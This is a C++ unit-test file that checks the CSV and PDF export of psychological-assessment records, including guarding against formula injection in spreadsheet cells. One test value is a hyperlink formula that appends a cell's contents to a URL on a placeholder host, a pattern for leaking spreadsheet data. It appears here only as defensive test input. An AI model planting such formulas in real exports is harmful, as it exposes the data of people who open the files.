#include <lucen/records/csv.h>
#include <lucen/records/report.h>

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTextDocument>

#include "sittings.h"

namespace lucen::records {
namespace {

using testing::MakeSitting;
using testing::RunProgram;

const QDateTime kNoon = QDateTime(QDate(2026, 3, 10), QTime(12, 0), Qt::UTC);

// Python's csv module, as an independent reader: every row as a JSON list of fields.
constexpr const char* kReadCsv =
    "import csv, json, sys\n"
    "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
    "    print(json.dumps(list(csv.reader(f)), ensure_ascii=True))\n";

TEST(CsvTest, FormulaLikeTextsAreGuardedUnlessRawValuesAreAsked) {
    struct Case {
        QString typed;
        bool guarded;
    };
    const std::vector<Case> cases = {
        {QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A2,\"看\")"), true},
        {QStringLiteral("+86 123"), true},
        {QStringLiteral("-2+3"), true},
        {QStringLiteral("@SUM(A1:A9)"), true},
        {QStringLiteral("\t=1+1"), true},
        {QStringLiteral("\r=1+1"), true},
        {QStringLiteral("王=五"), false},
        {QStringLiteral("'已引"), false},
        {QString(), false},
    };
    std::vector<Sitting> sittings;
    for (std::size_t i = 0; i < cases.size(); ++i) {
        Sitting s = MakeSitting(cases[i].typed, 3, QStringLiteral("=1+1"),
                                kNoon.addSecs(static_cast<int>(i)), 1);
        s.score = -3;  // a number this file writes: never guarded
        s.scoreText = QStringLiteral("-3");
        sittings.push_back(s);
    }
    QTemporaryDir dir;
    auto read = [&](CsvCells cells) {
        const QString file = dir.filePath(QStringLiteral("out.csv"));
        QFile out(file);
        EXPECT_TRUE(out.open(QIODevice::WriteOnly | QIODevice::Truncate));
        out.write(SittingsCsv(sittings, cells));
        out.close();
        return QJsonDocument::fromJson(
                   RunProgram(QStringLiteral("python3"),
                              {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file}))
            .array();
    };
    const QJsonArray guarded = read(CsvCells::Guarded);
    const QJsonArray raw = read(CsvCells::Raw);
    ASSERT_EQ(guarded.size(), static_cast<qsizetype>(cases.size()) + 1);
    ASSERT_EQ(raw.size(), guarded.size());
    for (std::size_t i = 0; i < cases.size(); ++i) {
        const QJsonArray g = guarded[static_cast<qsizetype>(i) + 1].toArray();
        const QJsonArray r = raw[static_cast<qsizetype>(i) + 1].toArray();
        const QString& typed = cases[i].typed;
        SCOPED_TRACE(typed.toStdString());
        EXPECT_EQ(g[3].toString(), cases[i].guarded ? u'\'' + typed : typed);
        EXPECT_EQ(g[6].toString(), QStringLiteral("'=1+1"));  // the scale's name too
        EXPECT_EQ(g[10].toString(), QStringLiteral("-3"));
        EXPECT_EQ(r[3].toString(), typed);
        EXPECT_EQ(r[6].toString(), QStringLiteral("=1+1"));
    }
}

TEST(CsvTest, AwkwardNamesReadBackExactly) {
    // Each name holds something a careless writer would break or alter: the separator, the quote
    // character, a bare line feed, a carriage return with line feed, outer spaces, or nothing at
    // all.
    const QStringList names{QStringLiteral("张三, 李四"),     QStringLiteral("他说\"你好\""),
                            QStringLiteral("第一行\n第二行"), QStringLiteral("回车\r\n换行"),
                            QStringLiteral("  前后空格  "),   QString()};
    std::vector<Sitting> sittings;
    for (int i = 0; i < names.size(); ++i) {
        // The number of answers grows from 2 to 7, so the rows differ in length and the shorter
        // ones need filling up.
        sittings.push_back(
            MakeSitting(names[i], 3, QStringLiteral("量表,\"乙\""), kNoon.addSecs(i), 2 + i));
    }
    sittings[1].answers[0].value.reset();
    sittings[2].alerts = {QStringLiteral("警示一"), QStringLiteral("警示二")};
    const QByteArray csv = SittingsCsv(sittings);
    ASSERT_TRUE(csv.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(csv.contains("\r\n"));

    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("out.csv"));
    QFile out(file);
    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
    out.write(csv);
    out.close();
    // The script opens the file with newline='' so that line breaks inside quoted fields survive,
    // and utf-8-sig drops the byte order mark, which would otherwise stick to the first header.
    // Its JSON is pure ASCII, so the output encoding of Python cannot damage the Chinese.
    const QJsonArray rows =
        QJsonDocument::fromJson(
            RunProgram(QStringLiteral("python3"),
                       {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file}))
            .array();
    // Six names and a header make 7 rows. A line break in a name that was not quoted would add
    // more.
    ASSERT_EQ(rows.size(), names.size() + 1);
    const QJsonArray header = rows[0].toArray();
    // The last of the six sittings has 2 + 6 - 1 = 7 answers, so the header has 14 fixed columns
    // and 7 for questions, 21 in total.
    const int widest = 2 + static_cast<int>(names.size()) - 1;
    EXPECT_EQ(header.size(), 14 + widest);
    EXPECT_EQ(header[3].toString(), QStringLiteral("受测者"));
    EXPECT_EQ(header[14].toString(), QStringLiteral("第1题"));
    EXPECT_EQ(header.last().toString(), QStringLiteral("第%1题").arg(widest));
    for (int i = 0; i < names.size(); ++i) {
        const QJsonArray row = rows[i + 1].toArray();
        const Sitting& s = sittings[static_cast<std::size_t>(i)];
        // Short rows are filled to the width of the header: the first has 2 answers and 5 empty
        // cells. Stopping here on a mismatch also keeps the column lookups below within the row.
        ASSERT_EQ(row.size(), header.size()) << i;
        EXPECT_EQ(row[0].toString(), s.id);
        EXPECT_EQ(row[3].toString(), names[i]) << i;
        EXPECT_EQ(row[6].toString(), QStringLiteral("量表,\"乙\""));
        EXPECT_EQ(row[10].toString(), QString::number(s.score, 'g', 15));
        // Several alerts share one cell, one per line, so this field also depends on quoted line
        // breaks.
        EXPECT_EQ(row[13].toString(), s.alerts.join(QLatin1Char('\n')));
        for (int p = 0; p < widest; ++p) {
            const auto size = static_cast<int>(s.answers.size());
            // A cell is empty both for a question without an answer and for one past the end of
            // this sitting. The size is tested first, so the index is never out of range.
            const QString expected =
                p < size && s.answers[static_cast<std::size_t>(p)].value
                    ? QString::number(*s.answers[static_cast<std::size_t>(p)].value)
                    : QString();
            EXPECT_EQ(row[14 + p].toString(), expected) << i << " " << p;
        }
    }
}

// The person's fields follow the alerts, read back by Python's csv module: each sitting its own,
// blank where a field was not given or the sitting has no person; a typed text that reads as a
// formula is guarded; the factors' columns come after.
TEST(CsvTest, PersonColumnsFollowTheAlerts) {
    Sitting numbered =
        MakeSitting(QStringLiteral("林晓（S20260117）"), 1, QStringLiteral("PHQ-9"), kNoon, 1);
    numbered.person = {
        QStringLiteral("S20260117"), QStringLiteral("林晓"), QStringLiteral("女"),
        QDate(2007, 5, 4),           std::nullopt,           QStringLiteral("心理学院/2026级,1班")};
    numbered.factors = {{QStringLiteral("抑郁"), 3.0, QStringLiteral("3"), QStringLiteral("轻")}};
    Sitting aged =
        MakeSitting(QStringLiteral("=HYPERLINK(1)"), 1, QStringLiteral("PHQ-9"), kNoon, 1);
    aged.person = {
        QStringLiteral("-5"), QStringLiteral("=HYPERLINK(1)"), QStringLiteral("男"), {}, 19, {}};
    const Sitting anonymous = MakeSitting({}, 1, QStringLiteral("PHQ-9"), kNoon, 1);

    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("people.csv"));
    QFile out(file);
    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
    out.write(SittingsCsv({numbered, aged, anonymous}));
    out.close();
    const QJsonArray rows =
        QJsonDocument::fromJson(
            RunProgram(QStringLiteral("python3"),
                       {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file}))
            .array();
    ASSERT_EQ(rows.size(), 4);
    auto cells = [&rows](int row, int from, int count) {
        QStringList texts;
        const QJsonArray fields = rows[row].toArray();
        for (int i = from; i < from + count && i < fields.size(); ++i) {
            texts << fields[i].toString();
        }
        return texts;
    };
    EXPECT_EQ(
        cells(0, 14, 8),
        (QStringList{QStringLiteral("受测者编号"), QStringLiteral("姓名"), QStringLiteral("性别"),
                     QStringLiteral("出生日期"), QStringLiteral("年龄"), QStringLiteral("分组"),
                     QStringLiteral("抑郁得分"), QStringLiteral("抑郁结果")}));
    EXPECT_EQ(cells(1, 14, 8), (QStringList{QStringLiteral("S20260117"), QStringLiteral("林晓"),
                                            QStringLiteral("女"), QStringLiteral("2007-05-04"),
                                            QString(), QStringLiteral("心理学院/2026级,1班"),
                                            QStringLiteral("3"), QStringLiteral("轻")}));
    EXPECT_EQ(cells(2, 14, 6),
              (QStringList{QStringLiteral("'-5"), QStringLiteral("'=HYPERLINK(1)"),
                           QStringLiteral("男"), QString(), QStringLiteral("19"), QString()}));
    EXPECT_EQ(cells(3, 14, 6), QStringList(6));
    EXPECT_EQ(rows[0].toArray()[22].toString(), QStringLiteral("第1题"));
}

// Every text of the person came from a form, or from a seat over the network, 性别 too: each one
// that reads as a formula is guarded.
TEST(CsvTest, EveryPersonTextThatReadsAsAFormulaIsGuarded) {
    Sitting s = MakeSitting({}, 1, QStringLiteral("PHQ-9"), kNoon, 1);
    s.person = {QStringLiteral("+1"), QStringLiteral("@x"), QStringLiteral("=2+3"), {}, 19,
                QStringLiteral("-4")};
    // Each cell between separators, the line's end a separator too.
    const QString csv =
        QString::fromUtf8(SittingsCsv({s})).replace(QStringLiteral("\r\n"), QStringLiteral(","));
    for (const char* cell : {"+1", "@x", "=2+3", "-4"}) {
        const QString text = QString::fromLatin1(cell);
        EXPECT_TRUE(csv.contains(QStringLiteral(",'") + text + u',')) << cell << "\n"
                                                                      << csv.toStdString();
        EXPECT_FALSE(csv.contains(u',' + text + u',')) << cell << "\n" << csv.toStdString();
    }
    EXPECT_EQ(SittingsCsv({s}, CsvCells::Raw).count(",=2+3,"), 1);
}

QString PdfText(const QString& file) {
    return QString::fromUtf8(
        RunProgram(QStringLiteral("pdftotext"),
                   {QStringLiteral("-enc"), QStringLiteral("UTF-8"), file, QStringLiteral("-")}));
}

int PdfPages(const QString& file) {
    const QString info = QString::fromUtf8(RunProgram(QStringLiteral("pdfinfo"), {file}));
    const QRegularExpressionMatch m =
        QRegularExpression(QStringLiteral("Pages:\\s+(\\d+)")).match(info);
    // No page count can equal -1, so output without a "Pages:" line fails the comparisons that use
    // this.
    return m.hasMatch() ? m.captured(1).toInt() : -1;
}

// Two columns per factor name over all sittings; a sitting without that factor leaves them
// empty, and a sitting without factors keeps the payload it always had.
TEST(FactorsTest, CsvColumnsAndPayloadRoundTrip) {
    Sitting dass = MakeSitting(QStringLiteral("甲"), 1, QStringLiteral("DASS-21"), kNoon, 2);
    dass.factors = {{QStringLiteral("抑郁"), 22.0, QStringLiteral("22"), QStringLiteral("重度")},
                    {QStringLiteral("焦虑"), std::nullopt, QString(), QString()}};
    Sitting phq = MakeSitting(QStringLiteral("乙"), 2, QStringLiteral("PHQ-4"), kNoon, 2);
    phq.factors = {{QStringLiteral("焦虑"), 3.5, QStringLiteral("3.5"), QStringLiteral("阳性")}};
    const Sitting plain = MakeSitting(QStringLiteral("丙"), 3, QStringLiteral("PHQ-9"), kNoon, 2);

    const QStringList lines =
        QString::fromUtf8(SittingsCsv({dass, phq, plain}).mid(3)).split(QStringLiteral("\r\n"));
    const QStringList header = lines[0].split(u',');
    ASSERT_EQ(header.mid(14, 4),
              (QStringList{QStringLiteral("抑郁得分"), QStringLiteral("抑郁结果"),
                           QStringLiteral("焦虑得分"), QStringLiteral("焦虑结果")}));
    EXPECT_EQ(header[18], QStringLiteral("第1题"));
    EXPECT_EQ(lines[1].split(u',').mid(14, 4),
              (QStringList{QStringLiteral("22"), QStringLiteral("重度"), QString(), QString()}));
    EXPECT_EQ(lines[2].split(u',').mid(14, 4),
              (QStringList{QString(), QString(), QStringLiteral("3.5"), QStringLiteral("阳性")}));
    EXPECT_EQ(lines[3].split(u',').mid(14, 4),
              (QStringList{QString(), QString(), QString(), QString()}));
    // Without factors anywhere, no factor columns.
    EXPECT_EQ(QString::fromUtf8(SittingsCsv({plain})).split(QStringLiteral("\r\n"))[0].count(u','),
              13 + 2);

    EXPECT_FALSE(PersonalPayload(plain).contains("factors"));
    for (const Sitting& original : {dass, phq, plain}) {
        Sitting back;
        back.id = original.id;
        ReadPersonalPayload(PersonalPayload(original), back);
        EXPECT_TRUE(back.factors == original.factors) << original.scaleName.toStdString();
    }
}

// A factor's name and band text come from the content and are guarded like the other texts; its
// score is a number, negative or not, and stays one.
TEST(FactorsTest, FormulaLikeFactorTextsAreGuardedAndScoresAreNot) {
    Sitting s = MakeSitting(QStringLiteral("甲"), 1, QStringLiteral("量表"), kNoon, 1);
    s.factors = {{QStringLiteral("=A"), -2.0, QStringLiteral("-2"), QStringLiteral("@B")}};
    auto fields = [&](CsvCells cells) {
        const QStringList lines =
            QString::fromUtf8(SittingsCsv({s}, cells).mid(3)).split(QStringLiteral("\r\n"));
        return lines[0].split(u',').mid(14, 2) + lines[1].split(u',').mid(14, 2);
    };
    EXPECT_EQ(fields(CsvCells::Guarded),
              (QStringList{QStringLiteral("'=A得分"), QStringLiteral("'=A结果"),
                           QStringLiteral("-2"), QStringLiteral("'@B")}));
    EXPECT_EQ(fields(CsvCells::Raw),
              (QStringList{QStringLiteral("=A得分"), QStringLiteral("=A结果"), QStringLiteral("-2"),
                           QStringLiteral("@B")}));
}

// A hidden total and an item not asked are kept with the sitting and shown as such; a sitting
// with neither keeps the payload it always had. The list's summary carries the factors.
TEST(FactorsTest, HiddenTotalAndSkippedItemTravelAndShow) {
    Sitting hidden = MakeSitting(QStringLiteral("甲"), 1, QStringLiteral("DASS-21"), kNoon, 3);
    hidden.totalShown = false;
    hidden.score = 54;
    hidden.scoreText = QStringLiteral("54");
    hidden.answers[1].skipped = true;
    hidden.answers[1].value = std::nullopt;
    hidden.answers[1].caption.clear();
    hidden.factors = {{QStringLiteral("抑郁"), 22.0, QStringLiteral("22"), QStringLiteral("重度")},
                      {QStringLiteral("焦虑"), std::nullopt, QString(), QString()}};
    const Sitting plain = MakeSitting(QStringLiteral("乙"), 2, QStringLiteral("PHQ-9"), kNoon, 3);

    for (const QByteArray& payload : {PersonalPayload(plain), ListPayload(plain)}) {
        EXPECT_FALSE(payload.contains("skipped")) << payload.toStdString();
        EXPECT_FALSE(payload.contains("totalShown")) << payload.toStdString();
        EXPECT_FALSE(payload.contains("factors")) << payload.toStdString();
    }
    for (const Sitting& original : {hidden, plain}) {
        Sitting back;
        back.id = original.id;
        ReadPersonalPayload(PersonalPayload(original), back);
        EXPECT_EQ(back.answers, original.answers);
        EXPECT_EQ(back.totalShown, original.totalShown);
        Sitting listed;
        listed.id = original.id;
        ReadListPayload(ListPayload(original), listed);
        EXPECT_EQ(listed.totalShown, original.totalShown);
        EXPECT_TRUE(listed.factors == original.factors);
    }
    EXPECT_EQ(FactorSummary(hidden), QStringLiteral("抑郁 22 重度；焦虑 —"));
    EXPECT_EQ(FactorSummary(plain), QString());

    const QStringList lines =
        QString::fromUtf8(SittingsCsv({hidden, plain}).mid(3)).split(QStringLiteral("\r\n"));
    EXPECT_EQ(lines[1].split(u',')[10], QString());  // the hidden total
    EXPECT_EQ(lines[2].split(u',')[10], QStringLiteral("7.5"));
    EXPECT_EQ(lines[1].split(u',')[19], QString());  // the item not asked
    EXPECT_EQ(lines[1].split(u',')[20], QStringLiteral("3"));

    const QString disclaimer = QStringLiteral("声明：仅供参考!");
    const QString shownReport = ReportDocument({{plain, false}}, disclaimer)->toPlainText();
    const QString hiddenReport = ReportDocument({{hidden, false}}, disclaimer)->toPlainText();
    EXPECT_TRUE(shownReport.contains(QStringLiteral("得分"))) << shownReport.toStdString();
    EXPECT_FALSE(hiddenReport.contains(QStringLiteral("得分"))) << hiddenReport.toStdString();
    EXPECT_TRUE(hiddenReport.contains(QStringLiteral("（未询问）"))) << hiddenReport.toStdString();
    EXPECT_FALSE(shownReport.contains(QStringLiteral("（未询问）")));
}

TEST(ReportTest, PdfHoldsEverythingWithItsFontsEmbedded) {
    Sitting s =
        MakeSitting(QStringLiteral("赵六"), 9, QStringLiteral("焦虑自评量表（SAS）"), kNoon, 60);
    s.alerts = {QStringLiteral("请尽快安排面谈，评估自伤风险")};
    s.hasAlert = true;
    Sitting second = MakeSitting(QStringLiteral("钱七"), 9, QStringLiteral("抑郁量表"), kNoon, 2);
    const QString disclaimer = QStringLiteral("声明：仅供参考!\r\r得分：");

    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("report.pdf"));
    auto one = ReportDocument({{s, false}}, disclaimer);
    WriteReportPdf(*one, file);
    // The text layer may name a glyph the font shares with a radical by the radical's code
    // point: NFKC maps the Kangxi radicals back, the one supplement radical met here by hand.
    auto squeezed = [](const QString& t) {
        // Whitespace is removed because the PDF breaks lines wherever the layout needs it, which
        // could split an expected phrase.
        return t.normalized(QString::NormalizationForm_KC)
            .replace(QChar(0x2EDB), QStringLiteral("风"))
            .remove(QRegularExpression(QStringLiteral("\\s")));
    };
    const QString text = squeezed(PdfText(file));
    for (const QString& expected :
         {s.scaleName, s.respondent, s.seat, s.scoreText, s.bandText, s.categoryCaption,
          s.alerts[0], QStringLiteral("声明：仅供参考!")}) {
        // The expected text goes through the same steps, since NFKC also turns full-width marks
        // such as （ into their ASCII forms and removing spaces changes names that contain them.
        EXPECT_TRUE(text.contains(squeezed(expected))) << expected.toStdString();
    }
    // The sitting spreads over several pages, so looking for each question shows that none is lost
    // at a page break.
    for (const Answer& a : s.answers) {
        EXPECT_TRUE(text.contains(squeezed(a.question))) << a.position;
    }
    EXPECT_FALSE(text.contains(QStringLiteral("得分：得分")));
    EXPECT_FALSE(text.contains(QStringLiteral("内容已有改动")));
    EXPECT_GE(PdfPages(file), 2);  // sixty questions do not fit on one page

    // Two sittings, the second on its own page and marked as taken on other content.
    auto two = ReportDocument({{second, false}, {second, true}}, disclaimer);
    // This replaces the earlier report at the same path, so the page count below belongs to the
    // new document.
    WriteReportPdf(*two, file);
    EXPECT_EQ(PdfPages(file), 2);
    // The options -f 2 and -l 2 limit the text to the second page, which ties the notice to the
    // sitting flagged true and not to the unflagged one before it.
    const QString page2 = squeezed(QString::fromUtf8(
        RunProgram(QStringLiteral("pdftotext"),
                   {QStringLiteral("-f"), QStringLiteral("2"), QStringLiteral("-l"),
                    QStringLiteral("2"), file, QStringLiteral("-")})));
    EXPECT_TRUE(page2.contains(QStringLiteral("内容已有改动")));

    // Every font is embedded, so the Chinese shows on a machine without these fonts.
    const QStringList fonts = QString::fromUtf8(RunProgram(QStringLiteral("pdffonts"), {file}))
                                  .split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    // pdffonts prints a heading and a line of dashes first, so more than two lines means at least
    // one font is listed, and the loop starts at index 2.
    ASSERT_GT(fonts.size(), 2);
    // The columns have a fixed width, so the place of "emb" in the heading is also where each font
    // line has its "yes" or "no".
    const int emb = static_cast<int>(fonts[0].indexOf(QStringLiteral("emb")));
    for (int i = 2; i < fonts.size(); ++i) {
        EXPECT_EQ(fonts[i].mid(emb, 3), QStringLiteral("yes")) << fonts[i].toStdString();
    }
}

TEST(ReportTest, UnwritablePdfIsAnErrorNamingTheFile) {
    auto document = ReportDocument({{MakeSitting({}, 1, QStringLiteral("甲"), kNoon), false}}, {});
    // A folder that does not exist stops the write even for a user whose rights would get past a
    // read-only one.
    const QString file = QStringLiteral("/nonexistent-folder/report.pdf");
    try {
        WriteReportPdf(*document, file);
        FAIL() << "written";
    } catch (const std::exception& e) {
        EXPECT_NE(std::string(e.what()).find(file.toStdString()), std::string::npos);
    }
}

}  // namespace
}  // namespace lucen::records
